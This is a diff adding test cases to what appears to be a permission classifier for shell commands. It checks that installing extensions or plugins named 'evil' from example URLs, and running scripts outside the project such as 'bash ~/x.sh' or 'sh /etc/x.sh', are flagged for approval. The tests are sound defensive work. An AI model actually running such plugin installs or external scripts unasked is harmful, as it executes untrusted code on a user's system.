@@ -1520,3 +1520,85 @@ describe('an asked or refused line that names what it changes on a hosting servi
     expect(deleteOf(command)).toEqual({ action, rule, places });
   });
 });
+
+describe("an install of a tool's extension or plugin, and code outside the project", () => {
+  const plugins = (into: string, ...names: string[]): LinePlace[] => [
+    ...names.map((name): LinePlace => ({ kind: 'package', name })),
+    { kind: 'installTo', name: 'tool', at: into },
+  ];
+  const outside = (name: string) => `a script outside the project: ${name}`;
+  it.each<[string, 'ask' | 'allow', string | undefined, LinePlace[]]>([
+    // what is installed and the program that will run it as its own code
+    ['code --install-extension evil.vsix', 'ask', undefined, plugins('code', 'evil.vsix')],
+    ['cursor --install-extension=x.y', 'ask', undefined, plugins('cursor', 'x.y')],
+    [
+      'codium --install-extension a.b --install-extension c.d',
+      'ask',
+      undefined,
+      plugins('codium', 'a.b', 'c.d'),
+    ],
+    ['krew install evil', 'ask', undefined, plugins('kubectl', 'evil')],
+    ['kubectl krew install evil', 'ask', undefined, plugins('kubectl', 'evil')],
+    ['gh extension install owner/gh-evil', 'ask', undefined, plugins('gh', 'owner/gh-evil')],
+    ['gh ext install owner/gh-evil --pin v1.0', 'ask', undefined, plugins('gh', 'owner/gh-evil')],
+    ['idea.sh installPlugins com.example.evil', 'ask', undefined, plugins('idea.sh', 'com.example.evil')],
+    ['vagrant plugin install x', 'ask', undefined, plugins('vagrant', 'x')],
+    [
+      'asdf plugin add x https://x.example/p.git',
+      'ask',
+      undefined,
+      plugins('asdf', 'x', 'https://x.example/p.git'),
+    ],
+    [
+      'mise plugins install x https://x.example/p.git',
+      'ask',
+      undefined,
+      plugins('mise', 'x', 'https://x.example/p.git'),
+    ],
+    ['gcloud components install beta', 'ask', undefined, plugins('gcloud', 'beta')],
+    ['jupyter labextension install x', 'ask', undefined, plugins('jupyter', 'x')],
+    ['micro -plugin install x', 'ask', undefined, plugins('micro', 'x')],
+    // helm's plugins lie in its own folder: no namespace nor context of a cluster
+    [
+      'helm plugin install https://x.example/evil --version 1.0',
+      'ask',
+      undefined,
+      plugins('helm', 'https://x.example/evil'),
+    ],
+    ['helm --kube-context prod plugin install ./evil', 'ask', undefined, plugins('helm', './evil')],
+    ['helm plugin uninstall x', 'ask', undefined, []],
+    ['helm plugin list', 'allow', undefined, []],
+    // the script, build file or folder whose code runs unread
+    ['bash ~/x.sh', 'ask', outside(`${HOME}/x.sh`), []],
+    ['sh /etc/x.sh', 'ask', outside('/etc/x.sh'), []],
+    ['make -f ~/Makefile', 'ask', outside(`${HOME}/Makefile`), []],
+    ['make -C ~ clean', 'ask', outside(HOME), []],
+    ['gradle -p ~ clean', 'ask', outside(HOME), []],
+    ['just --justfile ~/justfile x', 'ask', outside(`${HOME}/justfile`), []],
+    ['node ../elsewhere.js', 'ask', outside('/work/elsewhere.js'), []],
+    // ordinary: a package install and a chart's release keep their places
+    [
+      'npm i -g x',
+      'ask',
+      undefined,
+      [
+        { kind: 'package', name: 'x' },
+        { kind: 'installTo', name: 'global' },
+      ],
+    ],
+    [
+      'helm install r chart',
+      'ask',
+      undefined,
+      [{ kind: 'kubeObject', name: 'release r' }, ...NO_CLUSTER_SCOPE],
+    ],
+    ['code --uninstall-extension x.y', 'ask', undefined, []],
+  ])('%j: %s, naming %j, listing %j', (command, action, target, places) => {
+    const card = cardOf(command);
+    expect({ action: card.action, target: card.target, places: card.places }).toEqual({
+      action,
+      target,
+      places,
+    });
+  });
+});
